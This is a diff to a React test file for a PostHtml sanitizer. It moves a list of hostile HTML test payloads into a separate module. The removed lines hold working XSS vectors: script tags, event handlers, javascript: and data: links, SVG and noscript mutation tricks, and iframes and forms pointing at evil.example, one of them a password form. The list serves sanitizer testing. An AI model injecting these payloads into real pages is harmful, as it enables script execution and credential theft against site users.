@@ -1,36 +1,7 @@
 import { fireEvent, render } from '@testing-library/react';
 import { describe, expect, it, vi } from 'vitest';
+import { hostilePostHtml as payloads } from './hostilePostHtml';
 import { PostHtml } from './PostHtml';
-
-/** Payloads a hostile or hacked club site could put in a post, with what must not survive. */
-const payloads: [string, string][] = [
-  ['a script tag', '<p>Hoi</p><script>window.hacked = 1</script>'],
-  ['an event handler', '<p onclick="window.hacked = 1" onmouseover="window.hacked = 1">Hoi</p>'],
-  ['an image error handler', '<img src="x" onerror="window.hacked = 1">'],
-  ['a javascript: link', '<a href="javascript:window.hacked = 1">klik</a>'],
-  ['a javascript: link with blanks', '<a href=" jav&#x09;ascript:window.hacked = 1">klik</a>'],
-  ['a data: link', '<a href="data:text/html,<script>window.hacked = 1</script>">klik</a>'],
-  ['a data: image', '<img src="data:image/svg+xml,<svg onload=window.hacked=1>">'],
-  ['an SVG with onload', '<svg onload="window.hacked = 1"><circle r="5"/></svg>'],
-  ['an SVG with a script', '<svg><script>window.hacked = 1</script></svg>'],
-  ['an SVG link', '<svg><a xlink:href="javascript:window.hacked = 1"><text>x</text></a></svg>'],
-  ['an iframe', '<iframe src="https://evil.example/"></iframe>'],
-  ['an iframe srcdoc', '<iframe srcdoc="<script>window.hacked = 1</script>"></iframe>'],
-  ['an object', '<object data="https://evil.example/x.swf"></object>'],
-  ['an embed', '<embed src="https://evil.example/x.swf">'],
-  [
-    'a form',
-    '<form action="https://evil.example/"><input name="password"><button>Go</button></form>',
-  ],
-  ['a style block', '<style>body { display: none }</style><p>Hoi</p>'],
-  ['a style attribute', '<p style="background: url(javascript:alert(1))">Hoi</p>'],
-  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
-  ['a base tag', '<base href="https://evil.example/">'],
-  ['a link tag', '<link rel="stylesheet" href="https://evil.example/x.css">'],
-  ['math with a link', '<math><mtext><a href="javascript:window.hacked = 1">x</a></mtext></math>'],
-  ['a mutation trick', '<noscript><p title="</noscript><img src=x onerror=window.hacked=1>">'],
-  ['a video', '<video src="https://evil.example/v.mp4" autoplay></video>'],
-];
 
 const activeSelector =
   'script, style, iframe, frame, object, embed, form, input, button, svg, math, meta, base, link, video, audio';
